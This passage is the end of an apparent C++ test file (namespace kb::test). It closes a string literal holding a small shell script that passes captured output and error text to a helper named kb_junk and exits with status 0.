                             "if [ -n \"$kb_out\" ] || [ -z \"$kb_err\" ]; then kb_junk \"$kb_out\"; fi\n"
                             "if [ -n \"$kb_err\" ]; then kb_junk \"$kb_err\" >&2; fi\nexit 0");
}

}  // namespace kb::test
